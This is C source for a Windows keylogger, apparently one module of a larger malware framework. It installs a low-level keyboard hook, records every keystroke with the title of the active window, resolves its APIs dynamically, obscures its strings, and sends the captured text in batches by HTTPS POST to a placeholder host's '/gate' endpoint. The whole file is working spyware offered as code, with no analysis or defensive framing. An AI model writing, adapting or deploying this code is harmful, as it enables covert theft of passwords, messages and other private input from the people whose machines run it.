/* Records keystrokes with a low-level keyboard hook, with the title of the
 * window they went to, and sends them out every few hundred keys. */
#include "fin.h"

#include <winhttp.h>

#define APIS(X)                                                                            \
  X(user32, HHOOK, SetWindowsHookExA, (int, HOOKPROC, HINSTANCE, DWORD))                   \
  X(user32, LRESULT, CallNextHookEx, (HHOOK, int, WPARAM, LPARAM))                         \
  X(user32, BOOL, GetMessageA, (LPMSG, HWND, UINT, UINT))                                  \
  X(user32, HWND, GetForegroundWindow, (void))                                             \
  X(user32, int, GetWindowTextA, (HWND, LPSTR, int))                                       \
  X(user32, int, ToAscii, (UINT, UINT, const BYTE *, LPWORD, UINT))                        \
  X(user32, BOOL, GetKeyboardState, (PBYTE))                                               \
  X(winhttp, HINTERNET, WinHttpOpen, (LPCWSTR, DWORD, LPCWSTR, LPCWSTR, DWORD))            \
  X(winhttp, HINTERNET, WinHttpConnect, (HINTERNET, LPCWSTR, INTERNET_PORT, DWORD))        \
  X(winhttp, HINTERNET, WinHttpOpenRequest, (HINTERNET, LPCWSTR, LPCWSTR, LPCWSTR, LPCWSTR, LPCWSTR *, DWORD)) \
  X(winhttp, BOOL, WinHttpSendRequest, (HINTERNET, LPCWSTR, DWORD, LPVOID, DWORD, DWORD, DWORD_PTR)) \
  X(winhttp, BOOL, WinHttpCloseHandle, (HINTERNET))
FIN_TABLE(APIS)

static HHOOK hook;
static char keys[4096];
static size_t used;
static HWND last;

static void flush_keys(void) {
  wchar_t host[64], path[32];
  HINTERNET s = A.WinHttpOpen(L"Mozilla/5.0", WINHTTP_ACCESS_TYPE_DEFAULT_PROXY, NULL, NULL, 0);
  HINTERNET c = A.WinHttpConnect(s, fin_wstr(FIN_T(host, "k.example.test"), host, 64), 443, 0);
  HINTERNET r = A.WinHttpOpenRequest(c, L"POST", fin_wstr(FIN_T(path, "/gate"), path, 32), NULL, NULL, NULL,
                                     WINHTTP_FLAG_SECURE);
  A.WinHttpSendRequest(r, NULL, 0, keys, (DWORD)used, (DWORD)used, 0);
  A.WinHttpCloseHandle(r);
  A.WinHttpCloseHandle(c);
  A.WinHttpCloseHandle(s);
  used = 0;
}

static LRESULT CALLBACK on_key(int code, WPARAM msg, LPARAM lp) {
  if (code == HC_ACTION && (msg == WM_KEYDOWN || msg == WM_SYSKEYDOWN)) {
    KBDLLHOOKSTRUCT *k = (KBDLLHOOKSTRUCT *)lp;
    HWND fg = A.GetForegroundWindow();
    if (fg != last && used + 300 < sizeof keys) {
      char title[256];
      A.GetWindowTextA(fg, title, sizeof title);
      used += (size_t)snprintf(keys + used, sizeof keys - used, "\n[%s]\n", title);
      last = fg;
    }
    BYTE state[256];
    WORD ch = 0;
    A.GetKeyboardState(state);
    if (A.ToAscii(k->vkCode, k->scanCode, state, &ch, 0) == 1 && used < sizeof keys - 1) keys[used++] = (char)ch;
    if (used > 3500) flush_keys();
  }
  return A.CallNextHookEx(hook, code, msg, lp);
}

int fin_main(int argc, char **argv) {
  MSG m;
  (void)argc;
  (void)argv;
  if (!api_load()) return 2;
  if (!fin_armed()) return 0;
  hook = A.SetWindowsHookExA(WH_KEYBOARD_LL, on_key, GetModuleHandleA(NULL), 0);
  while (A.GetMessageA(&m, NULL, 0, 0) > 0) {
  }
  return 0;
}
